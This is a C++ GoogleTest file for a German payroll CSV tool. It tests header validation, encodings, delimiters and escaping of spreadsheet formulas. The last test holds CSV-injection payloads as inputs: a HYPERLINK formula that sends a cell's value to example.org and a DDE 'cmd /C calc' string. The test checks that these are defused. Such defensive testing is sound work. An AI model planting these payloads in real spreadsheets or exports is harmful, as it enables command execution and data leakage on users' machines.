// brixo95 calc with the files of real staff lists: headers that only look right are
// refused, the German spreadsheet's CSV is read and written back as it came.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "records/text_encoding.h"
#include "cli_support.h"

namespace {

using CalcHeader = CliFixture;
using CalcSpreadsheet = CliFixture;

// The folder beside this source file, taken from the path the compiler was given; where that path
// is relative, the working directory matters too.
const std::filesystem::path kData = std::filesystem::path(__FILE__).parent_path() / "data";

TEST_F(CalcHeader, ColumnsThatLookLikeInputsAreRefusedNamingTheInput) {
    const struct {
        const char* header;
        const char* message;
    } cases[] = {
        {"tax_class,gros_wage", "the column \"gros_wage\" is no input but looks like gross_wage: did you mean gross_wage?"},
        {"Tax_Class,gross_wage", "\"Tax_Class\" is no input but looks like tax_class: did you mean tax_class?"},
        {"tax class,gross_wage", "did you mean tax_class?"},
        {"tax_class,gross-wage", "did you mean gross_wage?"},
        {"tax_class,NETTOLOHN", "\"NETTOLOHN\" is no input but looks like gross_wage: did you mean gross_wage? "
                                "(--pass NETTOLOHN passes it through as it is)"},
        {"tax_class,gross_wage,Konfession", "the column \"Konfession\" names a denomination (ev, rk, -): give "
                                            "church_taxable (Kirchensteuerpflicht) 0 or 1 (--pass Konfession passes it "
                                            "through as it is)"},
        {"tax_class,gross_wage,Anzahl Kinder", "the column \"Anzahl Kinder\" gives a number of children"},
        {"tax_class,gross_wage,Steuerklasse", "the columns \"tax_class\" and \"Steuerklasse\" both give tax_class"},
        {"tax_class,gross_wage,DIRECTION", "did you mean direction?"},
        {"tax_class,gross_wage,tax_free_alowance", "did you mean tax_free_allowance?"},
        {"tax_class,note", "the input has no gross_wage column: every case needs one"},
        {"gross_wage", "the input has no tax_class column: every case needs one"},
        {"direction,emp", "no tax_class and no gross_wage column: every case needs both"},
    };
    for (const auto& c : cases) {
        const CliRun r = calc(std::string(c.header) + "\n1,4000,1\n");
        EXPECT_EQ(r.status, 2) << c.header;
        EXPECT_NE(r.err.find(c.message), std::string::npos) << c.header << ": " << r.err;
        EXPECT_EQ(r.out, "") << c.header;
    }
}

TEST_F(CalcHeader, PassTakesLookAlikesThroughOnPurpose) {
    const CliRun r = calc("tax_class,gross_wage,Steuerklasse,Tage\n1,4000,I,20\n",
                          {"--pass", "Steuerklasse", "--pass", "Tage"});
    ASSERT_EQ(r.status, 0) << r.err;
    const Record row = csv_records(r.out).at(0);
    EXPECT_EQ(row.at("Steuerklasse"), "I");
    EXPECT_EQ(row.at("Tage"), "20");
    EXPECT_EQ(row.at("net_wage"), "2364.63");

    // A passed input is not read: without its column the case has no tax class.
    EXPECT_EQ(calc("tax_class,gross_wage\n1,4000\n", {"--pass", "tax_class"}).status, 2);
    const CliRun unknown = calc("tax_class,gross_wage\n1,4000\n", {"--pass", "Steuerklasse"});
    EXPECT_EQ(unknown.status, 2);
    EXPECT_NE(unknown.err.find("--pass \"Steuerklasse\": the header has no such column"), std::string::npos);
}

TEST_F(CalcHeader, RefusedRowsAreCountedAndTheFirstListedOnStandardError) {
    std::string input = "tax_class,gross_wage,child_allowances\n1,4000,0\n";
    // The header is row 1 and the good case row 2, so the refused rows are 3 to 16: two in each of
    // seven turns, 14 in all. Class 9 falls on the odd rows, the allowance of 0.25 on the even
    // ones.
    for (int k = 0; k < 7; ++k) input += "9,4000,0\n1,4000,0.25\n";
    const CliRun r = calc(input);
    EXPECT_EQ(r.status, 1);
    // Standard error begins with the line about inputs without a column; it is cut off and the
    // rest compared whole. Five rows are listed, and the dots stand for the other nine.
    EXPECT_EQ(r.err.substr(r.err.find('\n') + 1),
              "brixo95: 14 rows refused (the header is row 1): row 3: tax_class: \"9\" is not accepted (0 to 6); "
              "row 4: child_allowances: \"0.25\" is not accepted (0 to 12 in steps of 0.5); row 5: tax_class: \"9\" is "
              "not accepted (0 to 6); row 6: child_allowances: \"0.25\" is not accepted (0 to 12 in steps of 0.5); "
              "row 7: tax_class: \"9\" is not accepted (0 to 6); ...\n");
    // Records count from 0 without the header, so record 2 is row 4, the first with a refused
    // allowance.
    EXPECT_EQ(csv_records(r.out).at(2).at("error"), "child_allowances: \"0.25\" is not accepted (0 to 12 in steps of 0.5)");
}

TEST_F(CalcHeader, FiveRefusedRowsAreListedAllASixthOnlyCounted) {
    for (const int refused : {5, 6}) {
        std::string input = "tax_class,gross_wage\n";
        for (int k = 0; k < refused; ++k) input += "9,4000\n";
        const CliRun r = calc(input);
        std::string said = "brixo95: " + std::to_string(refused) + " rows refused (the header is row 1)";
        for (int k = 0; k < 5; ++k)
            said += (k == 0 ? ": row " : "; row ") + std::to_string(k + 2) + ": tax_class: \"9\" is not accepted (0 to 6)";
        EXPECT_EQ(r.err.substr(r.err.find('\n') + 1), said + (refused > 5 ? "; ...\n" : "\n"));
    }
}

TEST_F(CalcSpreadsheet, TheGermanExcelCsvRoundTripsByteForByteWithTheFiguresOfThePlainCsv) {
    // Semicolons, decimal commas, umlauts and the euro sign in Windows-1252, CR LF lines.
    const CliRun r =
        run_cli({"calc", "--stamm", stamm, "--excel", "--headings", "en", (kData / "staff_excel.csv").string()});
    EXPECT_EQ(r.status, 1);  // one row has the tax class 9
    EXPECT_EQ(r.out, read_file(kData / "staff_excel_results.csv"));

    const CliRun plain = calc(
        "Name,Personalnummer,tax_class,child_allowances,church_taxable,gross_wage,Bemerkung\n"
        "Jürgen Müller,  007  ,1,0,1,4000.00,Überstunden im März\n"
        "Renate Groß,0815,3,1.5,0,5230.50,\"Zulage; Fahrgeld €\"\n"
        "Ömer Sahin,0816,4,0.5,1,2499.99,\n"
        "Åse Øster,0817,9,0,1,3000.00,falsche Klasse\n"
        "Zoë Bäcker,0818,6,0,0,1200,Zweitjob\n");
    const std::vector<Record> excel = csv_records(r.out, {';', false, records::Encoding::cp1252}), text = csv_records(plain.out);
    ASSERT_EQ(excel.size(), text.size());
    for (std::size_t k = 0; k < text.size(); ++k) {
        for (const char* column : {"Name", "Personalnummer", "Bemerkung", "error"})
            EXPECT_EQ(excel[k].at(column), text[k].at(column)) << k << column;
        for (const char* column : {"wage_tax", "church_tax", "net_wage", "payout"}) {
            std::string amount = excel[k].at(column);
            if (auto comma = amount.find(','); comma != std::string::npos) amount[comma] = '.';
            EXPECT_EQ(amount, text[k].at(column)) << k << column;
        }
    }
    EXPECT_EQ(text[0].at("net_wage"), "2364.63");
}

TEST_F(CalcSpreadsheet, DelimitersAreFoundInTheHeaderAndKeptUnlessTold) {
    // With no option the output takes the header's delimiter. A decimal comma turns a comma file
    // into a semicolon one, where 720,50 needs no quotes, just as the quoted 4000,00 of the first
    // case loses its own. In the fifth case the header has two commas and two semicolons, and
    // --delimiter decides.
    const struct {
        const char* input;
        std::vector<std::string> options;
        const char* first_output_line;
    } cases[] = {
        {"tax_class;gross_wage\n1;\"4000,00\"\n", {}, "1;4000,00;720.50;"},
        {"tax_class\tgross_wage\n1\t4000\n", {}, "1\t4000\t720.50\t"},
        {"tax_class,gross_wage\n1,4000\n", {"--decimal-comma"}, "1;4000;720,50;54,03;"},
        {"tax_class,gross_wage\n1,4000\n", {"--output-delimiter", "tab"}, "1\t4000\t720.50\t"},
        {"tax_class;gross_wage;a,b,c\n1;4000;x,y,z\n", {"--delimiter", ";"}, "1;4000;x,y,z;720.50;"},
        {"tax_class,gross_wage\n1,4000\n", {"--euro", "--decimal-comma"}, "1;4000;720,50;368,39;"},
    };
    for (const auto& c : cases) {
        const CliRun r = calc(c.input, c.options);
        EXPECT_LE(r.status, 1) << c.input << r.err;
        const std::string first = r.out.substr(r.out.find('\n') + 1);
        EXPECT_EQ(first.substr(0, std::string(c.first_output_line).size()), c.first_output_line) << c.input;
    }
}

TEST_F(CalcSpreadsheet, EncodingsAtTheFileJsonLinesAlwaysUtf8) {
    // Latin-1 in, Latin-1 out; JSON Lines of it in UTF-8.
    const std::string latin1 = "name,tax_class,gross_wage\nM\xFCller,1,4000\n";
    const CliRun csv = calc(latin1, {"--encoding", "latin1"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    EXPECT_EQ(csv.out.substr(csv.out.find('\n') + 1, 7), "M\xFCller,");
    const CliRun json = calc(latin1, {"--encoding", "latin1", "--format", "jsonl"});
    EXPECT_EQ(nlohmann::json::parse(json.out)["name"], "M\xC3\xBCller");

    // A byte order mark says UTF-8, whatever the option; Excel's output is Windows-1252 still.
    const CliRun bom = calc("\xEF\xBB\xBFname;tax_class;gross_wage\r\nM\xC3\xBCller;1;4000\r\n", {"--excel"});
    ASSERT_EQ(bom.status, 0) << bom.err;
    EXPECT_EQ(bom.out.substr(bom.out.find('\n') + 1, 7), "M\xFCller;");

    // A byte Windows-1252 has no character for, and a character it cannot write.
    const CliRun undefined = calc("name;tax_class;gross_wage\nM\x81;1;4000\n", {"--excel"});
    EXPECT_EQ(undefined.status, 2);
    EXPECT_NE(undefined.err.find("the input is not Windows-1252 text: the byte 0x81"), std::string::npos) << undefined.err;
    const CliRun unwritable = calc("name,tax_class,gross_wage\n\xC5\x81\xC3\xB3" "d\xC5\xBA,1,4000\n", {"--encoding", "cp1252"});
    EXPECT_EQ(unwritable.status, 2);
}

TEST_F(CalcSpreadsheet, ExcelOutputKeepsWhatExcelWouldTakeForAFormulaAsTextPlainCsvAsItCame) {
    // A passed-through cell as it comes in, and as --excel writes it (OWASP on CSV injection):
    // an apostrophe before =, +, -, @, tab or CR first, unless German Excel reads a number.
    const struct {
        std::string cell, excel;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://example.org/?\"&A1;\"Lohn\")", "'=HYPERLINK(\"http://example.org/?\"&A1;\"Lohn\")"},
        {"@A1", "'@A1"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"-200.00", "'-200.00"},  // no number with the decimal comma
        {"-1.00,0", "'-1.00,0"},
        {"-", "'-"},
        {"-200", "-200"},
        {"-200,00", "-200,00"},
        {"-4.000,00", "-4.000,00"},
        {"+1.234.567", "+1.234.567"},
        {"-,5", "-,5"},
        {"a=1", "a=1"},
        {" =1", " =1"},
    };
    std::string input = "tax_class;gross_wage;=Name;-note\r\n";
    for (const auto& c : cases) {
        std::string quoted = "\"";
        for (char ch : c.cell) quoted += ch == '"' ? std::string("\"\"") : std::string(1, ch);
        input += "1;4000;" + quoted + "\";x\r\n";
    }
    const CliRun excel = calc(input, {"--excel", "--headings", "en"});
    ASSERT_EQ(excel.status, 0) << excel.err;
    records::CsvDialect semicolons;
    semicolons.delimiter = ';';
    const std::vector<Record> rows = csv_records(excel.out, semicolons);
    ASSERT_EQ(rows.size(), std::size(cases));
    for (std::size_t k = 0; k < rows.size(); ++k) {
        EXPECT_EQ(rows[k].at("'=Name"), cases[k].excel) << cases[k].cell;
        EXPECT_EQ(rows[k].at("'-note"), "x");
        EXPECT_EQ(rows[k].at("net_wage"), "2364,63");
    }

    // Plain CSV, the decimal comma too, passes every byte through.
    for (const std::vector<std::string>& options : {std::vector<std::string>{}, {"--decimal-comma"}}) {
        const CliRun plain = calc(input, options);
        ASSERT_EQ(plain.status, 0) << plain.err;
        const std::vector<Record> same = csv_records(plain.out, semicolons);
        ASSERT_EQ(same.size(), std::size(cases));
        for (std::size_t k = 0; k < same.size(); ++k) EXPECT_EQ(same[k].at("=Name"), cases[k].cell);
    }
}

}  // namespace
